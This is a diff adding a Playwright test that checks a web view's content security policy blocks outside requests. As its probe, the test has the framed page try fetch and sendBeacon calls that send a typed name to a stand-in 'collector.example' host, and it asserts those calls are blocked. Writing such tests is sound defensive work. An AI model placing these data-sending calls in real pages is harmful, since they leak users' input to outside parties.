@@ -51,3 +51,29 @@ test.describe('gallery tiles', () => {
     await expect(gallery.locator('[data-index="2"]').getByLabel(/the picture could not be loaded/)).toBeVisible();
   });
 });
+
+test.describe('content security policy', () => {
+  test('is in force: a page in the web view can neither fetch nor beacon an outside origin, while its own scripts run', async ({ page, outside }) => {
+    await openCustomPage(page);
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+    expect(policy).toContain("object-src 'none'");
+    expect(policy).toContain("base-uri 'self'");
+    // The page's own script (its copy buttons) and the bridge both run.
+    await expect(webView(page).locator('button.copy').first()).toHaveText('Copiar');
+    const frame = page.frames().find((f) => f !== page.mainFrame())!;
+    const outcome = await frame.evaluate(async () => {
+      const violations: string[] = [];
+      document.addEventListener('securitypolicyviolation', (e) => violations.push(e.violatedDirective));
+      const fetched = await fetch('https://collector.example/typed?name=Ana').then(
+        () => 'sent',
+        () => 'blocked',
+      );
+      const beaconed = navigator.sendBeacon('https://collector.example/beacon', 'Ana');
+      await new Promise((r) => setTimeout(r, 50));
+      return { fetched, beaconed, violations };
+    });
+    expect(outcome.fetched).toBe('blocked');
+    expect(outcome.violations).toContain('connect-src');
+    expect(outside.unexpected).toEqual([]);
+  });
+});
